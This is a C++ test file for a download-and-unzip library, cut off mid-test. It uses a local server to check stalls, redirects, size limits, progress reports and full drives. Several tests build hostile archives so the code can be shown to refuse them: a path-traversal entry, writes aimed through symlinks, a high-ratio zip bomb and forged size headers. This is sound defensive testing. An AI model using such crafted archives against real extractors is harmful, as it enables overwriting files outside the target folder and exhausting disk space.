// Threads: these tests start background work, so the tsan family runs them too.
#include <gtest/gtest.h>
#include <fcntl.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <csignal>
#include <random>
#include <filesystem>
#include <functional>
#include <thread>

#include "fetch/cache.h"
#include "fetch/fetch.h"
#include "text/language.h"
#include "fetch/sha256.h"
#include "core/paths.h"
#include "platform/files.h"
#include "server.h"
#include "util.h"

using namespace vessora;

namespace {

// Drives fetch, unzip and archiveHash with real zips, a local HTTP server and, for full or
// read-only drives, mounts in a private namespace. Tests that download register routes on an Env,
// call go() to export the server's address, then look at the destination, the returned Error and a
// Trouble filled through a pointer in the options. troubleReason turns that Trouble into the
// sentence shown to the user. Tests of unpacking alone call unzip directly. Handlers run on server
// threads, so counters they share with a test are atomic. modeOf returns 0 when stat fails, which
// matches no mode expected here.
unsigned modeOf(const std::string& p) {
  struct stat st;
  return ::stat(p.c_str(), &st) == 0 ? (st.st_mode & 0777) : 0;
}

struct Env {
  vt::FakeHome h;
  vt::Server s;
  vt::TempDir d;
  std::atomic<int> requests{0};
  Env() {
    // Counts ahead of routing, so a request answered with 404 for want of a route still counts;
    // the .git test relies on that.
    s.srv.set_pre_routing_handler([this](const httplib::Request&, httplib::Response&) {
      requests++;
      return httplib::Server::HandlerResponse::Unhandled;
    });
  }
  // The route captures a copy of the zip's bytes, so it does not depend on the file once it is
  // registered.
  void serveZip(const std::string& path, const std::vector<vt::ZipEntry>& entries) {
    std::string z = d / ("zip" + std::to_string(std::hash<std::string>()(path)));
    vt::makeZip(z, entries);
    std::string body = vt::readFile(z);
    s.srv.Get(path, [body](const httplib::Request&, httplib::Response& r) { r.set_content(body, "application/zip"); });
  }
  void go() {
    s.start();
    ::setenv("VESSORA_ARCHIVE_BASE", s.base().c_str(), 1);
  }
  ~Env() { ::unsetenv("VESSORA_ARCHIVE_BASE"); }
  // A download in progress has a name that starts with vessora-; other names in the folder are the
  // test's own and do not matter here.
  bool tempLeft() {
    for (auto& n : vt::listDir(h.tmp()))
      if (n.starts_with("vessora-")) return true;
    return false;
  }
};

// How a host's limit reads in English: the time when it is today, else its date too.
std::string limitText(const std::string& host, std::time_t at) {
  // Compares local calendar days by year and day of the year together, so the same day of another
  // year is not taken for today. A limit that ends today at 14:05 reads "try again after 14:05."
  std::tm lt = localTime(at), today = localTime(std::time(nullptr));
  char hm[8], month[32];
  std::strftime(hm, sizeof hm, "%H:%M", &lt);
  std::strftime(month, sizeof month, "%B", &lt);
  if (lt.tm_year == today.tm_year && lt.tm_yday == today.tm_yday)
    return host + " is limiting downloads; try again after " + hm + ".";
  return host + " is limiting downloads; try again on " + month + " " + std::to_string(lt.tm_mday) + " after " + hm + ".";
}

// Whether reason tells a limit that ends `in` seconds after some moment of the last minute.
bool shownAsAround(const std::string& reason, const std::string& host, long long in) {
  // The test does not know the second at which fetch worked out the limit, so it tries each start
  // from 60 seconds ago until now. The text is exact to the minute, so many of the 61 tries give
  // the same sentence, and one match is enough.
  std::time_t now = std::time(nullptr);
  for (std::time_t t = now - 60; t <= now; t++)
    if (reason == limitText(host, t + in)) return true;
  return false;
}

}  // namespace

TEST(Fetch, UnpacksWithTopFolderStrippedAndModes) {
  Env e;
  // README lies outside the top folder and link is a symbolic link, so neither may be placed. The
  // folders deep and er have no entries of their own and must be made for the file in them.
  e.serveZip("/o/port/archive/abc.zip", {
                                            {"top/", ""},
                                            {"README", "skipped"},
                                            {"top/a/b.txt", "hello"},
                                            {"top/run.sh", "#!/bin/sh\n", 0100700},
                                            {"top/private", "x", 0100600},
                                            {"top/deep/er/file", "d"},
                                            {"top/empty/", ""},
                                            {"top/link", "a/b.txt", 0, true},
                                        });
  e.go();
  std::string dest = e.d / "out";
  vt::writeFile(dest + "/keep.txt", "kept");
  // Longer than the new content "hello": a write that did not cut the file off would leave the old
  // tail behind it.
  vt::writeFile(dest + "/a/b.txt", "older and longer");
  Error err = fetch("o/port", "abc", dest);
  ASSERT_FALSE(err) << err.message();
  EXPECT_EQ(vt::readFile(dest + "/a/b.txt"), "hello");
  EXPECT_EQ(vt::readFile(dest + "/keep.txt"), "kept");
  EXPECT_FALSE(vt::exists(dest + "/README"));
  // Reading is opened to group and others, while execution stays as the archive has it: 0700
  // becomes 0744, and 0600 below becomes 0644.
  EXPECT_EQ(modeOf(dest + "/run.sh"), 0744u);
  EXPECT_EQ(modeOf(dest + "/private"), 0644u);
  EXPECT_EQ(vt::readFile(dest + "/deep/er/file"), "d");
  EXPECT_TRUE(std::filesystem::is_directory(dest + "/empty"));
  EXPECT_FALSE(vt::exists(dest + "/link"));
  EXPECT_FALSE(e.tempLeft());
}

TEST(Fetch, GitFolderMeansNoDownload) {
  Env e;
  e.go();
  std::filesystem::create_directories(e.d / "repo/.git");
  // Success with no request sent: a folder that holds a .git folder is left as it is.
  EXPECT_FALSE(fetch("o/port", "main", e.d / "repo"));
  EXPECT_EQ(e.requests.load(), 0);
  // a .git that is a plain file does not count
  vt::writeFile(e.d / "file/.git", "gitdir: elsewhere");
  // No route exists for this archive, so the 404 error and the count of 1 both show that a
  // download was tried.
  EXPECT_TRUE(fetch("o/port", "main", e.d / "file"));
  EXPECT_EQ(e.requests.load(), 1);
}

TEST(Fetch, Failures) {
  Env e;
  // The bad path stands between two ordinary files: ok.txt would show that something was placed
  // before it was noticed, later.txt that unpacking went on after it.
  e.serveZip("/o/escape/archive/r.zip", {{"top/ok.txt", "ok"}, {"top/../../x", "evil"}, {"top/later.txt", "no"}});
  e.s.srv.Get("/o/notzip/archive/r.zip", [](const httplib::Request&, httplib::Response& r) { r.set_content("<html>", "text/html"); });
  e.s.srv.Get("/o/short/archive/r.zip", [](const httplib::Request&, httplib::Response& r) {
    // Announces 1000000 bytes but returns false once 1000 are out, so the client sees the
    // connection end too early.
    r.set_content_provider(1000000, "application/zip", [](size_t off, size_t, httplib::DataSink& sink) {
      if (off >= 1000) return false;  // break off mid-body
      std::string chunk(1000, 'z');
      sink.write(chunk.data(), chunk.size());
      return true;
    });
  });
  // Leads to the archive with the bad path, so getting that archive's own error proves that the
  // redirect was followed.
  e.s.srv.Get("/o/moved/archive/r.zip", [](const httplib::Request&, httplib::Response& r) { r.set_redirect("/o/escape/archive/r.zip"); });
  e.go();
  Error nf = fetch("owner/name", "r", e.d / "a");
  EXPECT_EQ(nf.message(), "downloading owner/name: 404 Not Found");

  Error esc = fetch("o/escape", "r", e.d / "b");
  EXPECT_EQ(esc.message(), "top/../../x: a path outside the folder");
  EXPECT_FALSE(vt::exists(e.d / "b/ok.txt"));  // nothing of such an archive is placed
  EXPECT_FALSE(vt::exists(e.d / "b/later.txt"));
  EXPECT_FALSE(vt::exists(e.d / "x"));

  Error redirected = fetch("o/moved", "r", e.d / "c");
  EXPECT_EQ(redirected.message(), "top/../../x: a path outside the folder");  // followed the redirect

  // A web page sent with status 200: the status alone must not make it an archive.
  EXPECT_TRUE(fetch("o/notzip", "r", e.d / "d"));
  Error shortBody = fetch("o/short", "r", e.d / "e");
  EXPECT_TRUE(shortBody.message().starts_with("downloading o/short: ")) << shortBody.message();

  ::setenv("VESSORA_ARCHIVE_BASE", "http://127.0.0.1:1", 1);
  Error refused = fetch("o/p", "r", e.d / "f");
  EXPECT_TRUE(refused);
  EXPECT_FALSE(e.tempLeft());
}

TEST(Fetch, StallAndCancel) {
  Env e;
  std::atomic<bool> release{false};
  e.s.serveStalled("/o/slow/archive/r.zip", release);
  e.go();
  FetchOptions o;
  // Shortens the wait for a silent host to two seconds, the span the server has to stay quiet
  // before the stall is reported.
  o.stallSeconds = 2;
  o.maxFruitless = 1;  // the first stall ends it
  Trouble why;
  o.trouble = &why;
  Error stalled = fetch("o/slow", "r", e.d / "a", o);
  EXPECT_TRUE(stalled.message().starts_with("downloading o/slow: ")) << stalled.message();
  // The outer message names the repo and the inner one the stall. ASSERT is needed because the
  // next line follows this pointer.
  ASSERT_NE(stalled.cause(), nullptr);  // the cause stays reachable behind the context
  EXPECT_NE(stalled.cause()->message().find("stalled"), std::string::npos);
  // Not the user's connection: the host that went quiet is named.
  EXPECT_EQ(troubleReason(why, "o/slow"),
            "Could not download o/slow: 127.0.0.1:" + std::to_string(e.s.port) + " stopped answering. Try again later.");

  std::atomic<bool> cancel{false};
  FetchOptions c;
  c.cancel = &cancel;
  auto t0 = std::chrono::steady_clock::now();
  std::thread canceller([&] {
    std::this_thread::sleep_for(std::chrono::milliseconds(300));
    cancel = true;
  });
  Error cancelled = fetch("o/slow", "r", e.d / "b", c);
  canceller.join();
  EXPECT_TRUE(cancelled);
  // The cancel comes at 300 ms, which leaves 1.5 seconds for fetch to notice it while the server
  // says nothing. The bound lies below even the two-second stall limit used above, so waiting for
  // a stall would not pass.
  EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::milliseconds(1800));
  // Lets the stalled route finish before Env and its server are taken down.
  release = true;
  EXPECT_FALSE(e.tempLeft());
}

TEST(Fetch, NothingIsWrittenThroughALink) {
  // A setup may leave links in the build folder, such as game -> the user's game folder,
  // which an update must never write into.
  vt::TempDir d;
  std::string dest = d / "build", victim = d / "users-game";
  std::filesystem::create_directories(dest);
  vt::writeFile(victim + "/README", "the user's own");
  vt::writeFile(victim + "/save.dat", "progress");
  std::filesystem::create_directory_symlink(victim, dest + "/game");
  std::filesystem::create_symlink(victim + "/save.dat", dest + "/save.dat");
  // The first two entries would pass through the link as if it were a folder, to an existing file
  // and to a new subfolder; both are refused. The third has the link's own name, so the link gives
  // way to a file and its target stays as it was.
  struct {
    std::vector<vt::ZipEntry> entries;
    std::string error;
  } cases[] = {
      {{{"top/game/README", "overwritten"}}, "top/game/README: a path outside the folder"},
      {{{"top/game/sub/new.txt", "new"}}, "top/game/sub/new.txt: a path outside the folder"},
      {{{"top/save.dat", "replaced"}}, ""},  // a link at the entry's own name is replaced
  };
  for (auto& c : cases) {
    std::string zip = d / "a.zip";
    vt::makeZip(zip, c.entries);
    // Without a failure the message is empty, so one comparison covers the cases that are refused
    // and the one that succeeds.
    Error err = unzip(zip, dest);
    EXPECT_EQ(err.message(), c.error);
  }
  EXPECT_EQ(vt::readFile(victim + "/README"), "the user's own");
  EXPECT_EQ(vt::readFile(victim + "/save.dat"), "progress");
  EXPECT_FALSE(vt::exists(victim + "/sub"));
  EXPECT_FALSE(std::filesystem::is_symlink(dest + "/save.dat"));
  EXPECT_EQ(vt::readFile(dest + "/save.dat"), "replaced");
}

TEST(Fetch, WhatAnArchiveMayPutOnDisk) {
  vt::TempDir d;
  std::string zip = d / "a.zip";
  std::mt19937 rng(5);
  std::string random;
  for (int i = 0; i < 300000; i++) random += static_cast<char>(rng());
  // The contents come to about 4.3 MB, which the message rounds up to 5 MB. The four megabytes of
  // zeros shrink to far less than a hundredth, which is what trips the ratio limit of 100, while
  // the random bytes keep their size.
  vt::makeZip(zip, {{"top/one.bin", random}, {"top/two.txt", "two"}, {"top/zeros.bin", std::string(4 << 20, '\0')}});
  struct {
    const char* name;
    // Filled by position: the cancel flag, the most entries, the highest ratio of unpacked to
    // packed size, the bytes to keep free and the free-space callback. Each case tightens one of
    // them and leaves the others wide.
    UnzipLimits l;
    std::string starts;
  } cases[] = {
      {"too little space", {nullptr, 500000, 1000000, 1 << 20, [](const std::string&) { return 2ll << 20; }},
       "unpacking needs 5 MB and keeping 1 MB free, but only 2 MB are free where "},
      {"too many entries", {nullptr, 2, 1000000, 0, {}}, "zip: 3 entries, more than a source archive holds"},
      {"an absurd ratio", {nullptr, 500000, 100, 0, {}}, "top/zeros.bin: unpacks to 4 MB from "},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::string dest = d / c.name;
    Error err = unzip(zip, dest, c.l);
    EXPECT_TRUE(err.message().starts_with(c.starts)) << err.message();
    // one.bin comes first in the zip and breaks no limit itself, so its absence shows that the
    // whole archive was judged beforehand.
    EXPECT_FALSE(vt::exists(dest + "/one.bin"));  // refused before anything was written
  }
  // Free space that cannot be told is no reason to refuse.
  UnzipLimits unknown;
  unknown.freeSpace = [](const std::string&) { return -1ll; };
  EXPECT_FALSE(unzip(zip, d / "fine", unknown));
  EXPECT_EQ(vt::readFile(d / "fine/two.txt"), "two");
  // A cancel stops it between entries.
  std::atomic<bool> cancel{true};
  UnzipLimits stop;
  stop.cancel = &cancel;
  EXPECT_EQ(unzip(zip, d / "cancelled", stop).message(), "cancelled");
  EXPECT_FALSE(vt::exists(d / "cancelled/one.bin"));
}

TEST(Fetch, AnAnswerTooLargeOrTooSlow) {
  Env e;
  std::mt19937 rng(3);
  std::string noise;
  // Random bytes do not shrink, so the zip stays near 100 KB, about twice the 50000 bytes allowed
  // below.
  for (int i = 0; i < 100000; i++) noise += static_cast<char>(rng());
  e.serveZip("/o/big/archive/r.zip", {{"top/a.bin", noise}, {"top/b.txt", "b"}});
  e.s.srv.Get("/o/trickle/archive/r.zip", [](const httplib::Request&, httplib::Response& r) {
    // Data keeps coming, so waiting for silence would not end this. Ten bytes every 200 ms are far
    // below the 1 KB a second that counts as progress.
    r.set_content_provider(1000000, "application/zip", [](size_t, size_t, httplib::DataSink& sink) {
      std::this_thread::sleep_for(std::chrono::milliseconds(200));
      return sink.write("PKPKPKPKPK", 10);  // 50 bytes a second
    });
  });
  e.go();
  FetchOptions o;
  o.maxBytes = 50000;
  Error big = fetch("o/big", "r", e.d / "a", o);
  // Sizes are rounded up to whole megabytes for display, so a limit of 50000 bytes reads as 1 MB.
  EXPECT_EQ(big.message(), "downloading o/big: the answer grew past 1 MB, more than any source archive");
  FetchOptions slow;
  slow.stallSeconds = 2;
  slow.maxFruitless = 1;
  auto t0 = std::chrono::steady_clock::now();
  Error trickled = fetch("o/trickle", "r", e.d / "b", slow);
  EXPECT_EQ(trickled.message(), "downloading o/trickle: the transfer stalled: less than 1 KB a second for 2 seconds");
  // At 50 bytes a second the full 1000000 bytes would take 20000 seconds, so a return within ten
  // means that the speed check ended it.
  EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(10));
  EXPECT_FALSE(e.tempLeft());
}

TEST(Fetch, FromASecureHostRedirectsStaySecure) {
  // A certificate for localhost, made for this test and trusted through CURL_CA_BUNDLE.
  vt::TempDir d;
  std::string cert = d / "cert.pem", key = d / "key.pem";
  // -nodes leaves the key without a passphrase, so the server can load it unattended. The
  // alternative name has to be localhost, since the secure base address below uses that name and
  // not 127.0.0.1.
  std::string make = "openssl req -x509 -newkey rsa:2048 -nodes -days 1 -subj /CN=localhost -addext "
                     "subjectAltName=DNS:localhost -keyout '" + key + "' -out '" + cert + "' 2>/dev/null";
  ASSERT_EQ(std::system(make.c_str()), 0);
  Env e;
  e.serveZip("/o/plain/archive/r.zip", {{"top/a.txt", "plain"}});
  e.go();  // the plain host the secure one points at
  httplib::SSLServer tls(cert.c_str(), key.c_str());
  std::string plain = e.s.base();
  // Redirects from https to a plain address that does serve a good archive. If it were followed,
  // the fetch would succeed and a.txt would appear.
  tls.Get("/o/down/archive/r.zip", [plain](const httplib::Request&, httplib::Response& r) {
    r.set_redirect(plain + "/o/plain/archive/r.zip");
  });
  tls.Get("/o/up/archive/r.zip", [](const httplib::Request&, httplib::Response& r) { r.set_redirect("/o/ok/archive/r.zip"); });
  std::string zip = d / "ok.zip";
  vt::makeZip(zip, {{"top/b.txt", "secure"}});
  std::string body = vt::readFile(zip);
  tls.Get("/o/ok/archive/r.zip", [body](const httplib::Request&, httplib::Response& r) { r.set_content(body, "application/zip"); });
  // Binding before the thread starts gives the port at once, ready for the address below; the loop
  // after it waits until the server accepts connections.
  int port = tls.bind_to_any_port("127.0.0.1");
  std::thread t([&] { tls.listen_after_bind(); });
  while (!tls.is_running()) std::this_thread::sleep_for(std::chrono::milliseconds(1));
  ::setenv("CURL_CA_BUNDLE", cert.c_str(), 1);
  ::setenv("VESSORA_ARCHIVE_BASE", ("https://localhost:" + std::to_string(port)).c_str(), 1);
  Error down = fetch("o/down", "r", e.d / "down");
  EXPECT_TRUE(down);  // not followed to plain http
  EXPECT_FALSE(vt::exists(e.d / "down/a.txt"));
  EXPECT_FALSE(fetch("o/up", "r", e.d / "up"));  // from https to https: followed
  EXPECT_EQ(vt::readFile(e.d / "up/b.txt"), "secure");
  // A plain base still follows its redirects (the demo and the tests use one).
  ::setenv("VESSORA_ARCHIVE_BASE", plain.c_str(), 1);
  EXPECT_FALSE(fetch("o/plain", "r", e.d / "plain"));
  ::unsetenv("CURL_CA_BUNDLE");
  // listen_after_bind returns after stop(), which lets the join end. The thread uses tls by
  // reference, so it has to finish before tls is destroyed.
  tls.stop();
  t.join();
}

// The progress a download reports: with the size the server gives, and without (a chunked
// answer); then the files as they are unpacked.
TEST(Fetch, ReportsBytesAndFiles) {
  Env e;
  std::vector<vt::ZipEntry> entries{{"top/", ""}};
  std::mt19937 rnd(7);
  // Forty files of 20000 random bytes give a body of about 800 KB, more than a dozen of the 64 KB
  // pieces the chunked route sends.
  for (int i = 0; i < 40; i++) {
    std::string data(20000, '\0');
    for (auto& c : data) c = static_cast<char>(rnd());
    entries.push_back({"top/f" + std::to_string(i), data});
  }
  std::string z = e.d / "big.zip";
  vt::makeZip(z, entries);
  std::string body = vt::readFile(z);
  e.s.srv.Get("/o/sized/archive/r.zip", [body](const httplib::Request&, httplib::Response& r) {
    r.set_content(body, "application/zip");
  });
  e.s.srv.Get("/o/chunked/archive/r.zip", [body](const httplib::Request&, httplib::Response& r) {
    r.set_chunked_content_provider("application/zip", [body](size_t off, httplib::DataSink& sink) {
      // Sends at most 65536 bytes from off at a time. A chunked answer has no length to stop at,
      // so done() has to end it once off reaches the end of the body.
      if (off < body.size()) sink.write(body.data() + off, std::min<size_t>(65536, body.size() - off));
      else sink.done();
      return true;
    });
  });
  e.go();
  for (std::string repo : {"o/sized", "o/chunked"}) {
    long long lastGot = -1, lastTotal = 0;
    bool grew = true;
    std::vector<std::pair<size_t, size_t>> files;
    FetchOptions o;
    o.onBytes = [&](long long got, long long total) {
      // A report may repeat the last figure but must not fall below it. Starting from -1 lets a
      // first report of 0 pass.
      grew = grew && got >= lastGot;
      lastGot = got;
      lastTotal = total;
    };
    o.onFiles = [&](size_t done, size_t all) { files.emplace_back(done, all); };
    Error err = fetch(repo, "r", e.d / repo, o);
    ASSERT_FALSE(err) << err.message();
    EXPECT_TRUE(grew) << repo;
    EXPECT_EQ(lastGot, static_cast<long long>(body.size())) << repo;
    // A chunked answer carries no Content-Length, so its total is reported as -1.
    EXPECT_EQ(lastTotal, repo == "o/sized" ? static_cast<long long>(body.size()) : -1) << repo;
    // Forty files make 41 calls, (0, 40) up front and then one for each file. The entry of the
    // folder top/ is not counted as a file.
    ASSERT_EQ(files.size(), 41u) << repo;  // the count first, then each file
    EXPECT_EQ(files.front(), (std::pair<size_t, size_t>{0, 40}));
    EXPECT_EQ(files.back(), (std::pair<size_t, size_t>{40, 40}));
  }
}

namespace {

// Sets the uncompressed size of the only entry of a zip, in its local and its central
// header, to claim: the content stays, its headers lie about it.
void claimSize(const std::string& zip, uint32_t claim) {
  std::string b = vt::readFile(zip);
  // Writes the four bytes lowest first, as zip stores its numbers: 10 becomes 0A 00 00 00.
  auto put = [&](size_t at) {
    for (int i = 0; i < 4; i++) b[at + i] = static_cast<char>((claim >> (8 * i)) & 0xFF);
  };
  // find gives the first header of each kind, which is the right one because the zip has a single
  // entry. The uncompressed size lies 22 bytes into the local header and 24 bytes into the central
  // one.
  size_t local = b.find("PK\x03\x04"), central = b.find("PK\x01\x02");
  // A failed ASSERT returns from this helper and marks the test as failed, but the calling test
  // still goes on.
  ASSERT_NE(local, std::string::npos);
  ASSERT_NE(central, std::string::npos);
  put(local + 22);
  put(central + 24);
  vt::writeFile(zip, b);
}

}  // namespace

TEST(Fetch, ArchivesThatLieAreDamaged) {
  vt::TempDir d;
  // A few bytes by its headers, a megabyte of zeros in fact: the space check trusted the
  // headers, so the writing must too.
  std::string liar = d / "liar.zip";
  // A megabyte of zeros packs into about a kilobyte, so the real content is in the file while the
  // headers are about to claim ten bytes.
  vt::makeZip(liar, {{"top/small.txt", std::string(1 << 20, '\0')}});
  claimSize(liar, 10);
  struct {
    const char* name;
    std::vector<vt::ZipEntry> entries;  // empty: the liar above
    Trouble::Kind kind;
    std::string detail;
  } cases[] = {
      {"larger than it says", {}, Trouble::damaged, "small.txt is larger than it says"},
      {"files without a folder", {{"a.txt", "a"}, {"b.txt", "b"}}, Trouble::noTop, ""},
      {"two top folders", {{"x/a.txt", "a"}, {"y/b.txt", "b"}}, Trouble::noTop, ""},
      {"one path twice", {{"top/a.txt", "first"}, {"top/a.txt", "second"}}, Trouble::damaged, "a.txt is in it twice"},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::string zip = liar;
    if (!c.entries.empty()) {
      zip = d / "case.zip";
      // libzip would merge two entries of one name: the second gets its name afterwards.
      std::vector<vt::ZipEntry> es = c.entries;
      bool twice = es.size() == 2 && es[0].name == es[1].name;
      if (twice) es[1].name = "top/a.txZ";
      vt::makeZip(zip, es);
      if (twice) {
        std::string b = vt::readFile(zip);
        // Changes the name in the local and in the central header. The zip's checksum covers a
        // file's content and not its name, so the archive stays readable. After a replacement the
        // text no longer matches, so the search moves on.
        for (size_t at = 0; (at = b.find("top/a.txZ", at)) != std::string::npos;) b.replace(at, 9, "top/a.txt");
        vt::writeFile(zip, b);
      }
    }
    std::string dest = d / "out";
    std::filesystem::remove_all(dest);
    Trouble why;
    UnzipLimits l;
    l.trouble = &why;
    EXPECT_TRUE(unzip(zip, dest, l));
    EXPECT_EQ(why.kind, c.kind);
    EXPECT_EQ(why.detail, c.detail) << why.kind << " " << why.cause;
    // Nothing written stays: the lying file was stopped and removed, the others refused before.
    std::error_code ec;
    size_t left = 0;
    // With an error code instead of an exception, a missing folder ends the loop before it begins.
    // That fits the refused archives, which need not have made one; the count then stays 0.
    for (auto it = std::filesystem::recursive_directory_iterator(dest, ec); !ec && it != std::filesystem::recursive_directory_iterator(); it.increment(ec))
      left += it->is_regular_file();
    EXPECT_EQ(left, 0u);
  }
  Trouble noTop{Trouble::noTop};
  EXPECT_EQ(troubleReason(noTop, "o/tool"), "The archive of o/tool has no top folder.");
  // Filled by position: the kind, the host and the detail. The host is left blank, and the
  // sentence for damage goes without it.
  Trouble lie{Trouble::damaged, "", "small.txt is larger than it says"};
  EXPECT_EQ(troubleReason(lie, "o/tool"), "The archive of o/tool is damaged: small.txt is larger than it says.");
}

TEST(Fetch, PipesAndDevicesAtAnEntrysPathAreReplaced) {
  vt::TempDir d;
  std::string dest = d / "out";
  std::filesystem::create_directories(dest);
  // Opening a pipe for writing waits for a reader: the test holds one open, so a write
  // into the pipe shows as a failure below rather than as a hang.
  for (const char* p : {"/pipe.txt", "/folder"}) ASSERT_EQ(::mkfifo((dest + p).c_str(), 0644), 0);
  // O_NONBLOCK lets the reading end open at once although nobody writes yet.
  int reader = ::open((dest + "/pipe.txt").c_str(), O_RDONLY | O_NONBLOCK);
  ASSERT_GE(reader, 0);
  std::string zip = d / "a.zip";
  // Covers a pipe where the archive has a file and another where it has a folder. The folder must
  // really be made, since in.txt goes into it.
  vt::makeZip(zip, {{"top/pipe.txt", "content"}, {"top/folder/", ""}, {"top/folder/in.txt", "in"}});
  EXPECT_FALSE(unzip(zip, dest));
  ::close(reader);
  // Looks at the name itself, so a pipe that was written into rather than replaced fails here.
  EXPECT_TRUE(std::filesystem::is_regular_file(std::filesystem::symlink_status(dest + "/pipe.txt")));
  EXPECT_EQ(vt::readFile(dest + "/pipe.txt"), "content");
  EXPECT_EQ(vt::readFile(dest + "/folder/in.txt"), "in");
}

TEST(Fetch, WhatStandsInTheWayIsNamed) {
  vt::TempDir d;
  std::string zip = d / "a.zip";
  std::string longName(300, 'n');
  // The name of 300 characters is in this archive as well. Even so the first three cases must
  // report what stands in the way, not the name that is too long.
  vt::makeZip(zip, {{"top/src/main.c", "int main(){}"}, {"top/data", "file now"}, {"top/" + longName, "x"}});
  struct {
    const char* name;
    std::function<void(const std::string&)> before;
    Trouble::Kind kind;
    std::string detail;  // relative to dest; "-" for dest itself
    // True when the sources need a folder where a file stands, false when a folder stands where
    // they need a file; it decides the wording of the reason.
    bool folderWanted = true;
  } cases[] = {
      // an earlier revision's file where this one needs a folder, and the reverse
      {"file in the way", [](const std::string& r) { vt::writeFile(r + "/src", "old file"); }, Trouble::inTheWay, "/src"},
      {"folder in the way", [](const std::string& r) { vt::writeFile(r + "/data/old.txt", "old"); }, Trouble::inTheWay,
       "/data", false},
      {"dangling root", [](const std::string& r) { std::filesystem::create_directory_symlink(r + "-gone", r); },
       Trouble::local, "-"},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::string dest = d / ("out-" + std::string(c.name));
    // In the dangling case dest itself has to be the link, so no folder may be made there first.
    // The link leads to a name ending in -gone that does not exist.
    if (std::string(c.name) != "dangling root") std::filesystem::create_directories(dest);
    c.before(dest);
    Trouble why;
    UnzipLimits l;
    l.trouble = &why;
    EXPECT_TRUE(unzip(zip, dest, l));
    EXPECT_EQ(why.kind, c.kind) << why.cause;
    // The detail is the full path of the obstacle: "/src" is added to dest, while "-" stands for
    // dest alone.
    EXPECT_EQ(why.detail, std::string(c.detail) == "-" ? dest : dest + c.detail);
    EXPECT_EQ(why.folderWanted, c.folderWanted);
  }
  // A name longer than the system takes.
  {
    vt::TempDir t;
    std::string z2 = t / "b.zip";
    vt::makeZip(z2, {{"top/" + longName, "x"}});
    Trouble why;
    UnzipLimits l;
    l.trouble = &why;
    EXPECT_TRUE(unzip(z2, t / "out", l));
    // 300 characters are more than the 255 a name may have on Linux, so creating the file fails
    // even though the archive itself is sound.
    EXPECT_EQ(why.kind, Trouble::tooLong) << why.cause;
    EXPECT_EQ(troubleReason(why, "o/p"),
              "Could not unpack o/p: a path in " + (t / "out") + " is longer than this system allows (255 characters a name, 4096 a path).");
  }
  Trouble inTheWay{Trouble::inTheWay, "", "/b/src"};
  EXPECT_EQ(troubleReason(inTheWay, "o/p"),
            "Could not unpack o/p: /b/src is a file where the new sources need a folder. Move or delete it, then build again.");
}

TEST(Fetch, AFullDriveIsNamedAndKeepsNoPartialFile) {
  vt::TempDir d;
  std::string zip = d / "big.zip";
  std::mt19937 rng(9);
  std::string noise;
  // Two megabytes of random bytes cannot fit on the one-megabyte drive made below, while small.txt
  // ahead of them does.
  for (int i = 0; i < (2 << 20); i++) noise += static_cast<char>(rng());
  vt::makeZip(zip, {{"top/small.txt", "fits"}, {"top/big.bin", noise}});
  std::string dest = d / "drive";
  std::filesystem::create_directories(dest);
  // A drive of one megabyte, in a mount namespace of the test's own.
  auto verdict = vt::inPrivateMounts([&] {
    if (::mount("tmpfs", dest.c_str(), "tmpfs", 0, "size=1m") != 0) return false;
    Trouble why;
    UnzipLimits l;
    l.trouble = &why;
    // An unknown amount of free space switches off the check made beforehand, so the failure has
    // to come from the write that finds the drive full.
    l.freeSpace = [](const std::string&) { return -1ll; };  // as when the drive cannot say
    Error err = unzip(zip, dest + "/src", l);
    bool named = err && why.kind == Trouble::space && why.detail == dest + "/src" &&
                 troubleReason(why, "o/p") == "The drive of " + dest + "/src is full: free some space, then build again.";
    // Files are staged whole before any is placed: nothing of a failed archive is left.
    return named && !vt::exists(dest + "/src/big.bin") && !vt::exists(dest + "/src/small.txt") &&
           !vt::exists(dest + "/src/.vessora-unpack");
  });
  // An empty result means that the mounts could not be made, which is told apart from a test that
  // ran and found something wrong.
  ASSERT_TRUE(verdict.has_value()) << "no mount namespace here: a full drive cannot be made";
  EXPECT_TRUE(*verdict);
  // With figures when the drive says how much is free.
  Trouble room{Trouble::space, "", "/b", "", 300ll << 20, 100ll << 20};
  EXPECT_EQ(troubleReason(room, "o/p"), "There is not enough room for o/p on the drive of /b: it needs 300 MB and only 100 MB are free.");
}

TEST(Fetch, ADroppedConnectionResumesWhereItBroke) {
  Env e;
  std::mt19937 rng(11);
  std::string noise;
  for (int i = 0; i < (1 << 20); i++) noise += static_cast<char>(rng());
  std::string zip = e.d / "noise.zip";
  vt::makeZip(zip, {{"top/noise.bin", noise}, {"top/a.txt", "a"}});
  std::string body = vt::readFile(zip);
  std::atomic<size_t> served{0};
  // Each first answer breaks off at 40 %; a request for the rest is answered in full.
  // "plain" serves no ranges at all: every answer is the whole archive from its start.
  for (std::string kind : {"ranges", "plain"}) {
    e.s.srv.Get("/o/" + kind + "/archive/r.zip", [&, kind, body](const httplib::Request& req, httplib::Response& r) {
      bool rest = req.has_header("Range");
      // With the parsed ranges gone httplib sends the whole body with status 200. Handlers get the
      // request as const, hence the cast.
      if (kind == "plain") const_cast<httplib::Request&>(req).ranges.clear();
      // Counts the provider's calls within one answer. It is shared because the provider may be
      // copied, and the copies must go on with the same count.
      auto calls = std::make_shared<int>(0);
      r.set_header("ETag", "\"v1\"");
      r.set_content_provider(body.size(), "application/zip",
                             [&, body, rest, calls, kind](size_t off, size_t len, httplib::DataSink& sink) {
                               // An answer to a request without a Range header stops at the 40 %
                               // mark. For "plain", an answer to a Range request can be cut in its
                               // first call at most; that call starts at offset 0, well below the
                               // mark, so it sends its piece and the later calls run on to the
                               // end.
                               bool cut = !rest || (kind == "plain" && (*calls)++ == 0 && served < body.size());
                               size_t end = cut ? body.size() * 4 / 10 : off + len;
                               // Returning false drops the connection; this is how the first
                               // answer breaks off once 40 % are out.
                               if (off >= end) return false;
                               size_t n = std::min<size_t>(end - off, 16384);
                               served += n;
                               sink.write(body.data() + off, n);
                               return true;
                             });
    });
  }
  e.go();
  for (std::string kind : {"ranges", "plain"}) {
    SCOPED_TRACE(kind);
    served = 0;
    FetchOptions o;
